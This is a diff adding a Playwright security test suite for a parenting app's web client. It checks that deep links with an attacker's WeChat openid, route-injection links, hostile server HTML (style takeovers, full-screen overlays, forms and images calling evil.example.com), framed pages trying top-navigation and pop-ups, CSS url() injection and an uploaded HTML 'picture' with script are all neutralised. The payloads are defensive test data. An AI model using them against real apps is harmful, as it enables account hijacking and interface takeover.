@@ -1,0 +1,246 @@
+// Attacks on the built client: links that name someone's WeChat account, links the router
+// cannot take as they are, server markup that tries to take over the screen, and framed pages
+// that try to leave with the client.
+import type { Page } from '@playwright/test';
+import type { FakeBackend } from '../fake-backend/server';
+import {
+  StorageKeys,
+  eventsNamed,
+  expect,
+  setStored,
+  setStoredLogin,
+  test,
+} from './support/fixtures';
+import { logInWithCode, openLink } from './support/login';
+
+const PARENT_WITH_BABY = '13812345678';
+const EVIL = 'https://evil.example.com';
+
+/** Records every request to the outside host, answering none of them. */
+async function watchEvil(page: Page): Promise<string[]> {
+  const requests: string[] = [];
+  await page.context().route(`${EVIL}/**`, (route) => {
+    requests.push(route.request().url());
+    return route.fulfill({ contentType: 'text/html', body: '<p>evil</p>' });
+  });
+  return requests;
+}
+
+test.describe('links that name a WeChat account', () => {
+  test.beforeEach(async ({ page }) => {
+    await setStored(page, {
+      [StorageKeys.HAS_VIEW_GUARD_PAGES]: true,
+      [StorageKeys.HAS_VIEW_PRIVACY]: true,
+    });
+  });
+
+  test('a guest who follows them and logs in binds nothing to that account', async ({
+    page,
+    backend,
+  }) => {
+    await page.goto('/');
+    await expect(page.locator('ion-tab-bar')).toBeVisible();
+
+    // The binding page opens from no link.
+    await openLink(page, 'path=login%2Fbind-phone%3Bopenid%3Dopenid-of-attacker');
+    // The login page takes no binding mode from the address it comes back to.
+    await openLink(page, 'path=login%3Bopenid%3Dopenid-of-attacker&phone=13700000000');
+    await expect(page).toHaveURL(/\/login\?redirect=path%3Dlogin%253Bopenid/);
+
+    await page.getByRole('button', { name: '未同意' }).click();
+    await logInWithCode(page, backend, PARENT_WITH_BABY);
+    await expect.poll(() => backend.requestsTo('/v1/users/login', 'POST').length).toBe(1);
+    // The link opens the screen it named, the plain login page, with no matrix parameter.
+    await expect(page).toHaveURL(
+      /\/login\?path=login;openid%3Dopenid-of-attacker&phone=13700000000$/,
+    );
+    expect(backend.requestsTo('/v1/users/login', 'POST').map((r) => r.body)).toEqual([
+      { phone: PARENT_WITH_BABY, code: expect.any(String), regId: null },
+    ]);
+    // Page views of those addresses reached the collector without the link's login material.
+    await expect.poll(() => eventsNamed(backend, '$pageview').length).toBeGreaterThan(1);
+    const collected = JSON.stringify(backend.events);
+    expect(collected).not.toContain('openid-of-attacker');
+    expect(collected).not.toContain('13700000000');
+  });
+});
+
+test.describe("a parent's links", () => {
+  test('open what the check accepted, and nothing for what it refused', async ({
+    page,
+    backend,
+    consoleErrors,
+  }) => {
+    await setStoredLogin(page, backend);
+    await page.goto('/');
+    await expect(page.locator('ion-tab-bar')).toBeVisible();
+
+    for (const [query, opened] of [
+      ['path=baby%3Bfrom%3Dlink', '/baby?path=baby;from%3Dlink'],
+      ['path=baby%3Fx%3D1', '/baby?path=baby%3Fx%3D1'],
+      ['path=tabs/education-tab%23top', '/tabs/education-tab?path=tabs%2Feducation-tab%23top'],
+    ]) {
+      await openLink(page, query);
+      await expect(page).toHaveURL(new RegExp(`${escapeRegExp(opened)}$`));
+    }
+    // Refused: the next accepted link is the next address.
+    await openLink(page, 'path=no-such-page%3Bx%3D1');
+    await openLink(page, 'path=baby(aux%3Aevil)');
+    await openLink(page, 'path=login%2Fbind-phone%3Bopenid%3Dopenid-of-attacker');
+    await openLink(page, 'path=baby%3Bafter%3Drefusals');
+    await expect(page).toHaveURL(/\/baby\?path=baby;after%3Drefusals$/);
+    expect(consoleErrors).toEqual([]);
+  });
+
+  test('from another app or an outside site open nothing', async ({ page, backend }) => {
+    await setStoredLogin(page, backend);
+    await page.goto('/');
+    await expect(page.locator('ion-tab-bar')).toBeVisible();
+    for (const link of [`${EVIL}/open?path=baby`, 'otherapp://open?path=baby']) {
+      await page.evaluate(
+        (detail) => window.dispatchEvent(new CustomEvent('tovik:app-url-open', { detail })),
+        link,
+      );
+    }
+    await openLink(page, 'path=baby%3Bfrom%3Down');
+    await expect(page).toHaveURL(/\/baby\?path=baby;from%3Down$/);
+  });
+});
+
+const GREETINGS_SEEN = { newUserOneModal: 'hasShow', experienceModal: 'hasShow', POINT_MODEL: 1 };
+
+/** Opens the visitor home with the first question's text replaced by this markup. */
+async function questionsWith(page: Page, backend: FakeBackend, markup: string): Promise<void> {
+  const groups = backend.state['questionGroups'] as { lessons: { content: string }[] }[];
+  groups[0].lessons[0].content = markup;
+  await setStoredLogin(page, backend, undefined, { ...GREETINGS_SEEN, CAN_EVALUATE14: 1 });
+  await page.goto('/');
+  await expect(page.locator('[data-block="questions"] .question').first()).toContainText('规则');
+}
+
+test.describe('server markup', () => {
+  test.use({ fixtureSet: 'visitor' });
+
+  test('with a style sheet, an overlay and a form leaves the tab bar and the page usable', async ({
+    page,
+    backend,
+  }) => {
+    const evil = await watchEvil(page);
+    await questionsWith(
+      page,
+      backend,
+      '<style>ion-tab-bar{display:none}@import url(https://evil.example.com/a.css);</style>' +
+        '<p><span style="color: rgb(255, 0, 0)">规则</span></p>' +
+        '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:red">盖住</div>' +
+        `<form action="${EVIL}/f"><input name="q"><button type="submit">提交</button></form>` +
+        `<p style="background:url(${EVIL}/bg.png)">背景</p><img src="http://evil.example.com/t.png">`,
+    );
+    const content = page.locator('.question-content').first();
+    await expect(content.locator('span')).toHaveCSS('color', 'rgb(255, 0, 0)');
+    await expect(content.locator('style, form, input, button')).toHaveCount(0);
+    await expect(content.locator('.cover')).toHaveCSS('position', 'static');
+    await expect(page.locator('ion-tab-bar')).toBeVisible();
+    // The tab bar still answers taps.
+    await page.locator('ion-tab-button').nth(1).click();
+    await expect(page).not.toHaveURL(/education-tab$/);
+    expect(evil).toEqual([]);
+  });
+
+  test('an outside link opens outside and leaves the client where it is', async ({
+    page,
+    backend,
+  }) => {
+    const evil = await watchEvil(page);
+    await questionsWith(
+      page,
+      backend,
+      `<p>规则<a class="out" href="${EVIL}/out" target="_top">详情</a></p>`,
+    );
+    const url = page.url();
+    const opened = page.context().waitForEvent('page');
+    await page.locator('.question-content a.out').first().click();
+    expect((await opened).url()).toBe(`${EVIL}/out`);
+    expect(page.url()).toBe(url);
+    await expect(page.locator('ion-tab-bar')).toBeVisible();
+    expect(evil).toEqual([`${EVIL}/out`]);
+  });
+});
+
+test.describe('a framed page', () => {
+  test('that tries to move the client or open pop-ups on a tap leaves the client where it is', async ({
+    page,
+  }) => {
+    const evil = await watchEvil(page);
+    const served: string[] = [];
+    await page.route('https://web.tovik.example.com/**', (route) => {
+      served.push(new URL(route.request().url()).pathname);
+      return route.fulfill({
+        contentType: 'text/html; charset=utf-8',
+        body: `<!doctype html><meta charset="utf-8">
+          <button id="top" onclick="try { top.location.href = '${EVIL}/top' } catch (e) {}">走</button>
+          <button id="pop" onclick="window.open('${EVIL}/pop')">弹</button>
+          <a id="link" href="${EVIL}/link" target="_top">链接</a>
+          <button id="done" onclick="fetch('/done')">完</button>`,
+      });
+    });
+    const address = `/common/h5?${new URLSearchParams({ title: '活动', url: 'https://web.tovik.example.com/a' })}`;
+    await page.goto(address);
+    const popups: string[] = [];
+    page.context().on('page', (p) => popups.push(p.url()));
+    const frame = page.frameLocator('app-h5 iframe');
+    await frame.locator('#top').click();
+    await frame.locator('#pop').click();
+    await frame.locator('#link').click();
+    // A last tap the frame answers with a request: everything before it has been tried.
+    await frame.locator('#done').click();
+    await expect.poll(() => served).toContain('/done');
+    await expect(page.locator('ion-title', { hasText: '活动' })).toBeVisible();
+    expect(new URL(page.url()).pathname).toBe('/common/h5');
+    expect(popups).toEqual([]);
+    expect(evil).toEqual([]);
+  });
+});
+
+test.describe('server addresses', () => {
+  test('in a toy card background fetch only the card still', async ({ page, backend }) => {
+    const evil = await watchEvil(page);
+    const subOrders = backend.state['subOrders'] as {
+      id: number;
+      toyItems: { lesson?: { items?: { video?: string }[] } }[];
+    }[];
+    const chapter = subOrders.find((s) => s.id === 3103)!.toyItems[0].lesson!.items![0];
+    chapter.video = `/files/video/chapter-1.webm"), url("${EVIL}/a.png"), url(${EVIL}/b.png`;
+    await setStoredLogin(page, backend);
+    // The card's still, asked for under the whole address the server gave.
+    const still = page.waitForRequest(
+      (r) => r.url().startsWith(backend.url) && r.url().includes('evil.example.com'),
+    );
+    await page.goto('/v340/toy-chapter?subOrderId=3103&toyId=801&moonAge=21');
+    const card = page.locator('app-toy-chapter .video-card').first();
+    await expect(card).toBeVisible();
+    await still;
+    const background = await card.evaluate((e) => getComputedStyle(e).backgroundImage);
+    expect(background).toMatch(/^url\(".*chapter-1\.webm.*"\)$/);
+    expect(evil).toEqual([]);
+  });
+
+  test('of an uploaded "picture" never open in a frame', async ({ page, backend }) => {
+    const html = '<script>parent.document.title = "taken"</script>';
+    const reply = await (
+      await fetch(`${backend.url}/api/app/v1/oss/upload`, {
+        method: 'POST',
+        headers: { 'Content-Type': 'application/json; charset=UTF-8' },
+        body: JSON.stringify({
+          file: `data:text/html;base64,${Buffer.from(html).toString('base64')}`,
+        }),
+      })
+    ).json();
+    await page.goto(`/common/h5?${new URLSearchParams({ title: '图片', url: reply.data.url })}`);
+    await expect(page.getByText('无法打开该网页')).toBeVisible();
+    await expect(page.locator('app-h5 iframe')).toHaveCount(0);
+  });
+});
+
+function escapeRegExp(text: string): string {
+  return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
+}
